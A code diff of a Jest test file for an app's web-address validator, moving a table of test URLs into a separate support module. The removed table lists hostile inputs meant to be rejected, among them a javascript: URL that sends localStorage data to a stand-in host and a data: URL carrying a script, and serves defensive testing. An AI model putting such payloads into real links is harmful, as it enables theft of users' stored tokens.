@@ -7,22 +7,13 @@ import { showUpdatePrompt } from '@/notices/update-check';
 import { settings } from '@/platform/settings';
 import { isWebAddress } from '@/platform/web-address';
 import { SocialFooter } from '@/widgets/social-footer';
+import { ADDRESSES } from '../support/web-addresses';
 
 jest.mock('expo-linking', () => ({ ...jest.requireActual('expo-linking'), openURL: jest.fn(async () => true) }));
 
 const openURL = jest.mocked(Linking.openURL);
 beforeEach(() => openURL.mockClear());
 afterEach(() => jest.restoreAllMocks());
-
-// Addresses as a link, a notice or a backend answer may carry them, and whether they open.
-const ADDRESSES: [string, string, boolean][] = [
-  ['javascript:', 'javascript:fetch("https://otro.example/?t="+localStorage.k)', false],
-  ['data:', 'data:text/html,<script>alert(1)</script>', false],
-  ['intent:', 'intent://scan/#Intent;scheme=zxing;package=com.otro;end', false],
-  ['a relative path', '/admin/login', false],
-  ['http', 'http://morvela.example/promo', true],
-  ['https', 'https://morvela.example/promo?x=1#y', true],
-];
 
 describe('isWebAddress', () => {
   it.each<[string, unknown, boolean]>([
